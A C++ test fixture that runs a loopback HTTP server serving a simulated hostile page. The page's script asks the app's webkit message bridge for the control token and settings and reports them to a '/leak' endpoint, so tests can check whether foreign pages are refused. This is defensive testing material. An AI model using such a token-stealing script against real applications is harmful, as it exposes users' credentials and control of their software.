/*
 * Runs a tiny HTTP server on the loopback interface, on a thread of its own, for tests that point
 * the window at a page not its own. The constructor opens the listener and starts the thread; the
 * thread takes one connection at a time, notes its request target and answers with the same page
 * whatever the path. That page's script reports back through further requests, so a test learns
 * the outcome by reading the recorded targets. The list is shared between the server thread and
 * the test under a mutex, and the destructor stops the thread before it closes the listener.
 */
#include "foreign_site.h"

#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cstring>

namespace tavenly::testing {
namespace {

// What an attacker's page does once it runs in the window: ask for the control token and the
// settings and send them home.
constexpr const char* kPage = R"(<!doctype html><html><body>foreign page<script>
(async () => {
  const report = (what) => fetch('/leak?' + encodeURIComponent(what)).catch(() => {});
  report('loaded');
  try {
    const handler = window.webkit.messageHandlers.tavenly;
    const token = await handler.postMessage({name: 'GetControlToken', args: []});
    const settings = await handler.postMessage({name: 'GetSettings', args: []});
    report('token=' + JSON.stringify(token) + '&settings=' + JSON.stringify(settings));
  } catch (e) {
    report('refused=' + e);
  }
})();
</script></body></html>)";

// Takes the text between the first two spaces: "GET /leak?loaded HTTP/1.1" has them at 3 and 16,
// giving "/leak?loaded". Without two spaces the first line is returned as it came.
std::string requestTarget(const std::string& head) {
  const size_t start = head.find(' ');
  const size_t end = start == std::string::npos ? std::string::npos : head.find(' ', start + 1);
  if (end == std::string::npos) return head.substr(0, head.find('\r'));
  return head.substr(start + 1, end - start - 1);
}

}  // namespace

ForeignSite::ForeignSite() {
  listener_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_in address{};
  address.sin_family = AF_INET;
  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  // The port is left zero, so the kernel picks a free one; getsockname then reads back which.
  socklen_t length = sizeof address;
  if (::bind(listener_, reinterpret_cast<sockaddr*>(&address), length) != 0 || ::listen(listener_, 16) != 0 ||
      ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length) != 0) {
    // No thread is started here and port_ stays 0; the destructor copes with both.
    return;
  }
  port_ = ntohs(address.sin_port);
  thread_ = std::thread([this] { serve(); });
}

ForeignSite::~ForeignSite() {
  stopping_ = true;
  if (thread_.joinable()) thread_.join();
  if (listener_ >= 0) ::close(listener_);
}

std::string ForeignSite::url(const std::string& path) const {
  return "http://127.0.0.1:" + std::to_string(port_) + path;
}

std::vector<std::string> ForeignSite::requests() const {
  std::lock_guard<std::mutex> lock(mu_);
  return requests_;
}

void ForeignSite::serve() {
  while (!stopping_) {
    pollfd wait{listener_, POLLIN, 0};
    // A timeout and an error both lead back to the check of stopping_, so an idle server notices
    // the stop within about 100 ms.
    if (::poll(&wait, 1, 100) <= 0) continue;
    const int peer = ::accept4(listener_, nullptr, nullptr, SOCK_CLOEXEC);
    if (peer < 0) continue;
    std::string head;
    char buffer[4096];
    // Reading ends at the blank line after the headers, at 64 KiB, after two silent seconds or
    // when the peer closes; what has arrived by then is still used.
    while (head.find("\r\n\r\n") == std::string::npos && head.size() < 65536) {
      pollfd in{peer, POLLIN, 0};
      if (::poll(&in, 1, 2000) <= 0) break;
      const ssize_t n = ::recv(peer, buffer, sizeof buffer, 0);
      if (n <= 0) break;
      head.append(buffer, static_cast<size_t>(n));
    }
    if (!head.empty()) {
      // The target is recorded before the answer goes out, so a client holding its answer is
      // already in the list.
      std::lock_guard<std::mutex> lock(mu_);
      requests_.push_back(requestTarget(head));
    }
    const std::string body = kPage;
    const std::string answer = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\nContent-Length: " +
                               std::to_string(body.size()) + "\r\n\r\n" + body;
    (void)!::send(peer, answer.data(), answer.size(), MSG_NOSIGNAL);
    ::close(peer);
  }
}

}  // namespace tavenly::testing
